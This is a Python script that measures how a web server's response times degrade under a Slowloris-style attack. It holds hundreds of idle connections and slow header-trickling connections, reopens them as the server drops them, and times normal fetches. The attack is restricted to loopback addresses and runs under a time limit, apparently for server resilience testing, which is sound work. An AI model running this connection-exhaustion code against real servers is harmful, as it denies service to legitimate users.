#!/usr/bin/env python3
"""Fetch latency of a normal viewer while slow clients hold a web server.

  slowloris.py HOST PORT [--idle 500] [--slow 200] [--fetches 40]
               [--attacker 127.0.0.2] [--path /cap.jpg] [--limit 60]

Holds IDLE connections that send nothing and SLOW connections that send a
request line and then one header byte every 5 s, never finishing; each is
opened again as soon as the server drops it. Meanwhile a viewer fetches PATH
on a fresh connection FETCHES times, one after the other, each given 10 s.
Prints one line: p50, p99 and max of the fetch times, failures, and how many
attack connections were open and how often the server dropped them. The
whole run ends after LIMIT seconds at most. Loopback only.
"""
import argparse
import asyncio
import resource
import statistics
import time

FETCH_TIMEOUT = 10.0
SLOW_INTERVAL = 5.0


class Attack:
    def __init__(self, host, port, attacker):
        self.host, self.port, self.attacker = host, port, attacker
        self.open = 0
        self.dropped = 0
        self.refused = 0
        self.running = True

    async def connect(self):
        return await asyncio.open_connection(
            self.host, self.port, local_addr=(self.attacker, 0))

    async def hold(self, slow):
        while self.running:
            try:
                reader, writer = await self.connect()
            except OSError:
                self.refused += 1
                await asyncio.sleep(0.2)
                continue
            self.open += 1
            try:
                if slow:
                    writer.write(b"GET / HTTP/1.1\r\nHost: x\r\nX-Slow: ")
                    await writer.drain()
                while self.running:
                    try:
                        data = await asyncio.wait_for(
                            reader.read(4096), SLOW_INTERVAL)
                        if not data:
                            break  # dropped by the server
                    except asyncio.TimeoutError:
                        if slow:
                            writer.write(b"a")
                            await writer.drain()
            except (OSError, ConnectionError):
                pass
            finally:
                self.open -= 1
                if self.running:
                    self.dropped += 1
                writer.close()


async def fetch(host, port, path):
    """Seconds for one GET of path on a fresh connection, or None."""
    start = time.monotonic()
    try:
        reader, writer = await asyncio.wait_for(
            asyncio.open_connection(host, port), FETCH_TIMEOUT)
        writer.write(f"GET {path} HTTP/1.1\r\nHost: {host}\r\n"
                     "Connection: close\r\n\r\n".encode())
        await writer.drain()
        left = FETCH_TIMEOUT - (time.monotonic() - start)
        data = await asyncio.wait_for(reader.read(), max(left, 0.01))
        writer.close()
        if not data.startswith(b"HTTP/1.1 200"):
            return None
        return time.monotonic() - start
    except (OSError, asyncio.TimeoutError, ConnectionError):
        return None


async def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("host")
    parser.add_argument("port", type=int)
    parser.add_argument("--idle", type=int, default=500)
    parser.add_argument("--slow", type=int, default=200)
    parser.add_argument("--fetches", type=int, default=40)
    parser.add_argument("--attacker", default="127.0.0.2")
    parser.add_argument("--path", default="/cap.jpg")
    parser.add_argument("--limit", type=float, default=60.0)
    parser.add_argument("--label", default="server")
    args = parser.parse_args()
    if not (args.host.startswith("127.") and args.attacker.startswith("127.")):
        raise SystemExit("loopback addresses only")
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))

    deadline = time.monotonic() + args.limit
    attack = Attack(args.host, args.port, args.attacker)
    tasks = [asyncio.create_task(attack.hold(slow=False))
             for _ in range(args.idle)]
    tasks += [asyncio.create_task(attack.hold(slow=True))
              for _ in range(args.slow)]
    # Let the attack settle: every connection open, the first timeouts past.
    await asyncio.sleep(6)
    held = attack.open
    times, failures = [], 0
    for _ in range(args.fetches):
        if time.monotonic() + FETCH_TIMEOUT > deadline:
            break
        took = await fetch(args.host, args.port, args.path)
        if took is None:
            failures += 1
        else:
            times.append(took)
        await asyncio.sleep(0.1)
    attack.running = False
    for task in tasks:
        task.cancel()
    await asyncio.gather(*tasks, return_exceptions=True)

    def ms(value):
        return f"{value * 1000:8.1f} ms"
    done = len(times) + failures
    if times:
        times.sort()
        p99 = times[min(len(times) - 1, int(len(times) * 0.99))]
        summary = (f"p50 {ms(statistics.median(times))}  p99 {ms(p99)}  "
                   f"max {ms(times[-1])}")
    else:
        summary = "no fetch succeeded"
    print(f"{args.label:<22} {summary}  failed {failures}/{done}  "
          f"attack: {held} open at start, {attack.dropped} dropped, "
          f"{attack.refused} refused")


asyncio.run(main())
